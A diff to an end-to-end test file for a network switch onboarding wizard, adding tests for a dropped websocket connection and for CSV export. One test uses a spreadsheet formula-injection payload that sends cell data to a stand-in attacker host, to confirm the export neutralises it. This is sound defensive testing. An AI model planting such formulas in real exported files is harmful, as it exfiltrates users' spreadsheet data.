@@ -4,18 +4,23 @@ import { afterEach, describe, expect, it } from 'vitest';
 import { FAILING_CONFIGS, MODEL, NPE_REJECTS, SERIAL } from '../switch/fixtures/checks';
 import { runningConfigPatterns } from '../switch/fixtures/runningConfig';
 import { startSimSwitch, type SimSwitch, type SimSwitchOptions } from '../switch/simSwitch';
-import { pageHarness } from './harness';
+import type { WebSocketRoute } from 'playwright-core';
+import { pageHarness, type TPageRun } from './harness';
 import {
   address,
   allFinished,
+  chooseOrganization,
   expectNoSecretsBeyondPing,
   footer,
+  openWizard,
   row,
   settled,
   statusOf,
   statusText,
   toSshStep,
   toolbarText,
+  typeAddresses,
+  typeCredentials,
 } from './pages1-flow';
 
 const h = pageHarness();
@@ -137,6 +142,8 @@ async function download(page: import('playwright-core').Page, fileName: string):
   return Buffer.concat(chunks).toString('utf8');
 }
 
+const CONNECTION_LOST =
+  'The connection to the local service was lost before this device finished. Please try again.';
 const AUTH_FAILED = 'Authentication failed: Confirm your username and password are correct then try again.';
 const BAD_ENABLE = 'Bad enable password.';
 const PRIVILEGE = 'Access denied: Users must have privilege-15 access to complete onboarding.';
@@ -339,5 +346,90 @@ describe('pre-check failures', () => {
     expect(run.frames.sent('device/config').length).toBe(before.config);
     expect(await statusText(page, address(sw))).toBe(`2 errors: review requirements`);
     expect(await footer(page).primary.isDisabled()).toBe(true);
+  });
+});
+
+type TRelay = { dropPage(): Promise<void>; rewrite?: (frame: string) => string };
+
+/** Carries the page's websocket to the service through the test, which can rewrite answers or cut the line. */
+async function relayWebsocket(run: TPageRun, relay: Partial<TRelay> = {}): Promise<TRelay> {
+  const open: WebSocketRoute[] = [];
+  await run.page.routeWebSocket(/^ws:\/\/127\.0\.0\.1:\d+\//, (ws) => {
+    const server = ws.connectToServer();
+    open.push(ws);
+    ws.onMessage((message) => server.send(message));
+    server.onMessage((message) =>
+      ws.send(typeof message === 'string' && relay.rewrite ? relay.rewrite(message) : message),
+    );
+  });
+  // The page made its connection when it loaded; load it again so the connection goes through the relay.
+  await run.page.reload();
+  await run.page.locator('.organization-table .ant-table-row').first().waitFor();
+  return Object.assign(relay, {
+    async dropPage() {
+      await Promise.all(
+        open
+          .splice(0)
+          .map((ws) => ws.close({ code: 1006 as number, reason: 'dropped' }).catch(() => ws.close())),
+      );
+    },
+  }) as TRelay;
+}
+
+describe('the connection to the local service', () => {
+  it('lost while switches wait, fails them with the reason; they can be retried once it is back', async () => {
+    const [quick, slow] = await switchesAt(60, [{}, { replyDelayMs: 700 }]);
+    const run = await openWizard(h);
+    const relay = await relayWebsocket(run);
+    await chooseOrganization(run);
+    await typeAddresses(run.page, [address(quick), address(slow)]);
+    await typeCredentials(run.page);
+    await footer(run.page).primary.click();
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await page.waitForFunction(
+      () => document.querySelector('.device-check-table .device-status[data-state="SUCCESS"]') !== null,
+    );
+    await relay.dropPage();
+    await allFinished(page);
+    expect(await statusText(page, address(slow))).toBe(CONNECTION_LOST);
+    expect(await statusText(page, address(quick))).toBe('Succesful SSH connection');
+    await settled(page);
+    await h.shot(run, 'ssh-connection-lost');
+    // The page's client connects again by itself; the retry then goes through.
+    await row(page, address(slow)).getByText('Retry', { exact: true }).click();
+    await page.waitForFunction(
+      () =>
+        document.querySelectorAll('.device-check-table .device-status[data-state="SUCCESS"]').length === 2,
+      null,
+      { timeout: 20_000 },
+    );
+    expect(await footer(page).primary.innerText()).toBe('Next');
+  });
+
+  it('an error text a spreadsheet would run as a formula is shown as text and exported neutralised', async () => {
+    const { closedPort } = await import('../switch/simSwitch');
+    const [good] = await switchesAt(70, [{}]);
+    const refused = { host: '127.0.0.71', port: await closedPort('127.0.0.71') };
+    const formula = '=HYPERLINK("http://attacker.invalid/?"&A1,"Click")';
+    const run = await openWizard(h);
+    // The failure's own message reaches the page as the service got it; here it is one a spreadsheet would run.
+    await relayWebsocket(run, {
+      rewrite: (frame) =>
+        frame.startsWith('42["device/ping/error"')
+          ? frame.replace(/"status":"[^"]*"/, `"status":${JSON.stringify(formula)}`)
+          : frame,
+    });
+    await chooseOrganization(run);
+    await typeAddresses(run.page, [address(good), address(refused)]);
+    await typeCredentials(run.page);
+    await footer(run.page).primary.click();
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await allFinished(page);
+    expect(await statusText(page, address(refused))).toBe(formula);
+    const csv = await download(page, 'ssh-auth-errors.csv');
+    expectCsv(csv, [[refused.host, String(refused.port), `'${formula}`]]);
+    expect(csv).toContain(`"'=HYPERLINK(""http://attacker.invalid/?""&A1,""Click"")"`);
   });
 });
